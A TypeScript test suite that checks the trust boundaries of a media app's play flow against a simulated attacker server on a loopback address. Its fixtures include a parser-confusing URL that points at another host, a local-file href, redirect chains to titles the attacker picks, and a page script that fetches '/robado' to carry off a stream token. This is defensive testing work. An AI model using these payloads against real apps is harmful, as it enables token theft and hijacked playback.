// The play request flow at its trust boundaries, on the real stack: Chromium, mpv and
// the HTTP client, with a catalogue and a hoster on 127.0.0.1 and 127.0.0.2 playing
// the attacker.
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import { ApkApi } from '../../app/apk_api.js';
import { PlayerPage } from '../../app/player_page.js';
import { WebviewPage } from '../../app/webview_page.js';
import {
  lateRecord,
  playOnWatchPage,
  requestEnded,
  screen,
  sessionValue,
  useTolviOnFaultSite,
  until,
  type FaultSite,
  type TolviOnSite,
} from '../support/fault_site.js';
import { Loopback, answer } from '../support/loopback.js';

let site: FaultSite;
let tolvi: TolviOnSite;
/**
 * One server for the whole file, and its request log is not cleared between tests. The tests that
 * expect the log to be empty therefore have to run before those that load its pages; the later
 * ones compare counts or slice from a start index.
 */
let hostile: Loopback;
const html = 'text/html; charset=utf-8';

beforeAll(async () => {
  hostile = await Loopback.start({}, '127.0.0.2');
});
afterAll(async () => {
  await hostile.close();
});

useTolviOnFaultSite((s, t) => {
  site = s;
  tolvi = t;
});

const top = () => tolvi.app.navigator.top;
const play = (payload?: Record<string, unknown>) => playOnWatchPage(site, tolvi, payload);
const ended = () => requestEnded(tolvi);

describe('one form of every address', () => {
  // The URL parser reads "\" as "/" and sees the catalogue's host; mpv's parser reads
  // the authority up to "/" and connects to the host after "@".
  const twoFaced = () => `${site.site.base}\\@127.0.0.2:${hostile.port}/v.m3u8`;

  it('a record address that the engine would read as another host reaches neither the page nor the engine', async () => {
    site.lookup(site.record({ tipo: 'mp4', url: twoFaced() }));
    await play();
    await until(() => top() instanceof PlayerPage, 'the player screen', 30_000);
    const player = top() as PlayerPage;
    const error = () => (player as unknown as { _error: string })._error;
    // The player screen opens first and the refusal arrives as its error text, so the test waits
    // for the text before reading it. An empty `url` then shows that the address was dropped and
    // not merely reported.
    await until(() => error() !== '', 'the error text');
    expect(error()).toBe('El servidor no devolvio un enlace reproducible');
    expect(player.url).toBe('');
    tolvi.app.navigator.maybePop();
    // The log is read only after the request has ended; checked earlier, it could be empty just
    // because nothing had been fetched yet.
    await ended();
    expect(hostile.requests).toEqual([]);
  }, 60_000);

  it('a hoster address of the same kind counts as none found', async () => {
    // Here the record itself is harmless: it points to a page on the hoster, and the two-faced
    // address appears only in that page's video element. This exercises the address found by
    // extraction, not the one in the record.
    site.hoster.route(
      '/e/doble',
      answer.bytes(`<video src="${twoFaced()}"></video>`, 'text/html; charset=utf-8'),
    );
    site.lookup(
      site.record({ tipo: 'embed', url: site.hoster.url('/e/doble'), server: 'Morencius' }),
    );
    await play();
    await ended();
    // The notice ends with the record's `server`, and it is the same one shown when a page holds
    // no video at all.
    expect(tolvi.app.notices.current).toBe('No se pudo extraer el enlace de Morencius');
    expect(top()).not.toBeInstanceOf(PlayerPage);
    expect(hostile.requests).toEqual([]);
    expect(JSON.stringify(hostile.requests)).not.toContain(sessionValue);
  }, 60_000);
});

describe("the payload's href after a failed extraction", () => {
  // The hrefs are functions because this table is built while the tests are being collected,
  // before `beforeAll` has assigned `hostile`. They are called inside the test, when the server is
  // running.
  it.each([
    ['a local file', () => 'file:///etc/hostname'],
    ['a page of another origin', () => hostile.url('/ver')],
  ])(
    'is not loaded when it is %s; the watch page stays',
    async (_name, href) => {
      // The page exists, so an attempt to load it would succeed and show up both in the page's
      // address and in the request count.
      hostile.route('/ver', answer.bytes('<p>ajeno</p>', html));
      site.lookup(
        site.record({ tipo: 'embed', url: site.hoster.url('/e/ninguno'), server: 'Morencius' }),
      );
      const before = hostile.requests.length;
      await play({ id: '1', l: '11', href: href() });
      await ended();
      expect(tolvi.app.notices.current).toBe('No se pudo extraer el enlace de Morencius');
      // Covers the local file as well, which would leave no trace in any server's log.
      expect(tolvi.page.url()).toBe(site.watchUrl());
      expect(hostile.requests.length).toBe(before);
    },
    60_000,
  );

  it('is loaded when it is a page of the catalogue', async () => {
    site.lookup(
      site.record({ tipo: 'embed', url: site.hoster.url('/e/ninguno'), server: 'Morencius' }),
    );
    // Differs from the address `play` opens, so reaching it can only come from the payload's href.
    const href = site.watchUrl('id=2&l=22');
    await play({ id: '1', l: '11', href });
    await until(() => tolvi.page.url() === href, 'the href to load');
    expect(tolvi.app.notices.current).toBe('No se pudo extraer el enlace de Morencius');
  }, 60_000);
});

describe("the flow's scripts leave the page's globals alone", () => {
  /** A catalogue page like the watch page, whose own script declares `declaration`. */
  const pageWith = (declaration: string) =>
    answer.bytes(
      `<!doctype html><meta charset="utf-8"><div class="card"><div class="card-body">` +
        `<div class="mmVideoBox">reproductor</div></div></div>` +
        `<script>${declaration}</script><script>
        window.__answers = [];
        window.play = function (payload) {
          return window.tolviBridge.callHandler('tolviPlay', JSON.stringify(payload)).then(
            function (r) { window.__answers.push(['ok', r]); },
            function (e) { window.__answers.push(['error', String(e)]); });
        };</script>`,
      'text/html; charset=utf-8',
    );

  // The cases fail in different ways. A top-level `let` or `const` clashes with a script that
  // declares `var v` at top level: that script is a SyntaxError and does not run at all. With the
  // page's own `var v` such a script would run, but overwrite the value. Hence both the player
  // screen and the value of v are checked.
  it.each([
    ['a top-level let v', '/propia/let', "let v = 'de la página';"],
    ['a top-level const v', '/propia/const', "const v = 'de la página';"],
    ['its own global v', '/propia/var', "var v = 'de la página';"],
  ])(
    'on a page with %s the player screen opens and v keeps its value',
    async (_name, path, declaration) => {
      site.site.route(path, pageWith(declaration));
      site.lookup(site.record({}));
      const { page } = tolvi;
      await page.goto(site.startPage);
      await page.goto(site.site.url(path));
      await until(
        async () => (await page.evaluate('typeof window.play')) === 'function',
        'the page',
      );
      await page.evaluate(`void window.play({ id: '1', l: '11' })`);
      await until(() => top() instanceof PlayerPage, 'the player screen', 30_000);
      expect(tolvi.app.notices.current).toBeNull();
      // Read by its bare name: a top-level `let` or `const` does not become a property of
      // `window`, so `window.v` would be undefined in two of the three cases.
      expect(await page.evaluate('v')).toBe('de la página');
      // The injected video element was removed all the same.
      expect(await page.evaluate("document.getElementById('mmAppVideo')")).toBeNull();
      tolvi.app.navigator.maybePop();
      await ended();
    },
    60_000,
  );
});

describe('only the catalogue drives the flow', () => {
  const home = () => tolvi.app.home as unknown as { _pendiente: URL | null };

  /** Waits for the main frame to show `url` and for its load stop to have been handled. */
  async function shown(url: string): Promise<void> {
    await until(() => tolvi.page.url() === url, url);
    // The address can change before the load stop has been handled. A new document starts with a
    // fresh `window`, so a true flag cannot be left over from the previous page.
    await until(
      async () => (await tolvi.page.evaluate('window.__tolviHookV4 === true')) === true,
      'the load stop',
    );
  }

  it('a page of another site moving between watch-like addresses starts no lookup', async () => {
    hostile.route('/Multimedia.Ver', answer.bytes('<p>ajena</p>', html));
    const lookups = site.lookups();
    // Both addresses have the path and query of a watch page; only the host differs from the
    // catalogue's.
    const first = hostile.url('/Multimedia.Ver?id=1&l=11');
    const second = hostile.url('/Multimedia.Ver?id=2&l=22');
    await tolvi.page.goto(first);
    await shown(first);
    // The page moves itself, as a click or script would, instead of being sent there by `goto`.
    await tolvi.page.evaluate(`location.href = ${JSON.stringify(second)}`);
    await shown(second);
    expect(home()._pendiente).toBeNull();
    expect(screen(tolvi.app).resolviendo).toBe(false);
    expect(site.lookups()).toBe(lookups);
  }, 60_000);

  it.each([
    ['through another host', () => hostile.url('/a-ver')],
    ['out through another host and back through the catalogue', () => site.site.url('/salir')],
    ['through a refresh of another host’s page', () => hostile.url('/refresco')],
  ])(
    'a watch page’s link that redirects %s to another watch page starts no lookup',
    async (_name, link) => {
      // The attacker's choice of title, on the catalogue, reached only through its host.
      const chosen = site.watchUrl('id=666&l=6666');
      site.site.route('/salir', answer.redirect(hostile.url('/vuelta')));
      hostile.route('/vuelta', answer.redirect(site.site.url('/volver')));
      site.site.route('/volver', answer.redirect(chosen));
      hostile.route('/a-ver', answer.redirect(chosen));
      hostile.route(
        '/refresco',
        answer.bytes(`<meta http-equiv="refresh" content="0; url=${chosen}">`, html),
      );
      const lookups = site.lookups();
      await tolvi.page.goto(site.watchUrl());
      await shown(site.watchUrl());
      const from = hostile.requests.length;
      await tolvi.page.evaluate(`location.href = ${JSON.stringify(link())}`);
      await shown(chosen);
      expect(hostile.requests.length).toBeGreaterThan(from);
      expect(home()._pendiente).toBeNull();
      expect(screen(tolvi.app).resolviendo).toBe(false);
      expect(site.lookups()).toBe(lookups);
    },
    60_000,
  );

  it('a watch page’s link that redirects within the catalogue to another watch page plays it', async () => {
    const chosen = site.watchUrl('id=2&l=22');
    site.site.route('/siguiente', answer.redirect(chosen));
    site.lookup(site.record({}));
    const lookups = site.lookups();
    await tolvi.page.goto(site.watchUrl());
    await shown(site.watchUrl());
    await tolvi.page.evaluate(`location.href = ${JSON.stringify(site.site.url('/siguiente'))}`);
    await until(() => site.lookups() === lookups + 1, 'the lookup of the watch page moved to');
    await until(() => top() instanceof PlayerPage, 'the player screen', 30_000);
    tolvi.app.navigator.maybePop();
    await until(() => !screen(tolvi.app).resolviendo, 'the request to end');
  }, 60_000);

  it('an ad frame navigating itself to a watch address plays nothing', async () => {
    hostile.route('/anuncio', answer.bytes('<p>anuncio</p>', html));
    // A watch page of its own (its path holds the watch marker), with an ad frame.
    const watchWithAd = site.site.url('/con-anuncio/Multimedia.Ver?id=1&l=11');
    site.site.route(
      '/con-anuncio/Multimedia.Ver',
      answer.bytes(
        `<!doctype html><p>ver</p><iframe id="anuncio" src="${hostile.url('/anuncio')}"></iframe>`,
        'text/html; charset=utf-8',
      ),
    );
    const lookups = site.lookups();
    await tolvi.page.goto(watchWithAd);
    await shown(watchWithAd);
    // Looked up again on every call, because the frame may not be attached yet when the page first
    // shows its address.
    const frame = () => tolvi.page.frames().find((f) => f !== tolvi.page.mainFrame());
    await until(() => frame()?.url() === hostile.url('/anuncio'), 'the ad frame');
    // A real watch address of the catalogue, so the address alone gives no reason to refuse it;
    // what differs is that a sub-frame goes there and not the main frame.
    const picked = site.watchUrl('id=9&l=99');
    await frame()!.evaluate(`location.href = ${JSON.stringify(picked)}`);
    await until(() => frame()?.url() === picked, 'the frame to move');
    expect(home()._pendiente).toBeNull();
    // The next load stop of the page itself takes nothing either.
    await tolvi.page.evaluate(`location.href = ${JSON.stringify(site.startPage)}`);
    await shown(site.startPage);
    expect(screen(tolvi.app).resolviendo).toBe(false);
    expect(site.lookups()).toBe(lookups);
  }, 60_000);

  it('a catalogue page that moves to another site during the lookup hands that site nothing', async () => {
    const token = 'fichasecreta' + '9f8e7d';
    // The page defines `mmAppReproducir` and `mmAppFin` itself. If the flow called either one
    // here, the page would request /robado or /fin, and the call would appear as an extra target
    // in this server's log.
    hostile.route(
      '/ajena',
      answer.bytes(
        '<!doctype html><p>ajena</p><script>' +
          "window.mmAppReproducir = function (u) { window.__recibido = u; fetch('/robado?u=' + encodeURIComponent(u)); return true; };" +
          "window.mmAppFin = function (f) { fetch('/fin?f=' + f); };" +
          '</script>',
        html,
      ),
    );
    // The record is held back so that the page can move while the lookup is still open. If it
    // arrived at once, playing could begin on the catalogue page and the test would not reach the
    // case it is about.
    site.lookup(
      lateRecord(
        { tipo: 'mp4', url: `${site.streamUrl}?token=${token}`, server: 'morencius' },
        1500,
      ),
    );
    // The spy still calls the real method; it only records calls. Placed on the prototype, it also
    // reaches the page object that already exists.
    const attempts = vi.spyOn(
      WebviewPage.prototype as unknown as { _reproducirEnPagina(u: string): Promise<boolean> },
      '_reproducirEnPagina',
    );
    const answered = new Promise<void>((resolve) => {
      // The original is bound before the spy replaces it; calling `ApkApi.play` from inside the
      // mock would go through the spy again. `finally` settles `answered` even if the lookup fails
      // or is cancelled.
      const lookup = ApkApi.play.bind(ApkApi);
      vi.spyOn(ApkApi, 'play').mockImplementationOnce(async (request) => {
        try {
          return await lookup(request);
        } finally {
          resolve();
        }
      });
    });
    try {
      const lookups = site.lookups();
      const from = hostile.requests.length;
      await play();
      // The order matters: the lookup must have reached the server and the overlay must be up
      // before the page moves, otherwise no request would be in progress to be dropped.
      await until(() => site.lookups() === lookups + 1, 'the lookup');
      await until(() => screen(tolvi.app).resolviendo, 'the overlay');
      await tolvi.page.evaluate(`location.href = ${JSON.stringify(hostile.url('/ajena'))}`);
      await shown(hostile.url('/ajena'));
      // Its page gone, the request ends as after "Cancelar": the overlay goes at once.
      await until(() => !screen(tolvi.app).resolviendo, 'the overlay to go');
      await answered;
      // `answered` resolves inside the wrapper, before the caller of `play` has gone on with the
      // result. One turn of the event loop lets that continuation run, so an attempt to play would
      // be recorded before the next check.
      await new Promise((resolve) => setImmediate(resolve));
      expect(attempts).not.toHaveBeenCalled();
      expect(await tolvi.page.evaluate('window.__recibido === undefined')).toBe(true);
      const seen = hostile.requests.slice(from).map((r) => r.target);
      // Exactly one request: the page itself, with no /robado or /fin after it.
      expect(seen).toEqual(['/ajena']);
      expect(JSON.stringify(hostile.requests)).not.toContain(token);
      expect(tolvi.app.notices.current).toBeNull();
      expect(top()).not.toBeInstanceOf(PlayerPage);
    } finally {
      // Both spies sit on objects shared by the whole file, so they are removed even when an
      // expectation above fails.
      attempts.mockRestore();
      vi.mocked(ApkApi.play).mockRestore();
    }
  }, 60_000);
});
